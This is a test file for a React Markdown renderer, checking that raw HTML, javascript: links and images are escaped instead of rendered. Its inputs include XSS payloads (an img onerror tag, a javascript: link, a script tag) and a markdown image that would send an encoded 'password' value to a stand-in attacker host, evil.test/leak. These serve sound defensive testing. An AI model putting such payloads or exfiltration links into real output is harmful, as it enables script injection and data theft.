import { renderToStaticMarkup } from 'react-dom/server';
import { describe, expect, it } from 'vitest';
import { Markdown } from './Markdown';

const html = (text: string) => renderToStaticMarkup(<Markdown text={text} />);

describe('Markdown', () => {
  it('never lets markup or script links through', () => {
    const out = html('<img src=x onerror=alert(1)> **<b>粗</b>**\n\n[点我](javascript:alert(1)) [站点](https://example.com/a)\n\n```\n<script>x</script>\n```');
    expect(out).not.toMatch(/<img|<script|<b>|href="javascript/i);
    expect(out).toContain('&lt;img src=x onerror=alert(1)&gt;');
    expect(out).toContain('<strong>&lt;b&gt;粗&lt;/b&gt;</strong>');
    expect(out).toContain('[点我](javascript:alert(1))');
    expect(out).toContain('<a href="https://example.com/a" target="_blank" rel="noopener noreferrer nofollow"');
  });

  it('shows an image as text, never loading or linking its address', () => {
    const out = html('见图 ![图表](https://evil.test/leak?d=%E5%AF%86%E7%A0%81) 完');
    expect(out).not.toMatch(/<img|<a /i);
    expect(out).toContain('![图表](https://evil.test/leak?d=%E5%AF%86%E7%A0%81)');
  });

  it('sets out lists, headings and code', () => {
    expect(html('## 结论\n- 一\n- `二`\n\n1. 甲\n2. 乙')).toBe(
      '<div class="space-y-2 break-words leading-relaxed"><p class="font-semibold text-gray-900 text-base">结论</p><ul class="space-y-0.5 pl-5 list-disc"><li>一</li><li><code class="rounded bg-gray-100 px-1 text-[0.9em]">二</code></li></ul><ol class="space-y-0.5 pl-5 list-decimal"><li>甲</li><li>乙</li></ol></div>',
    );
  });
});
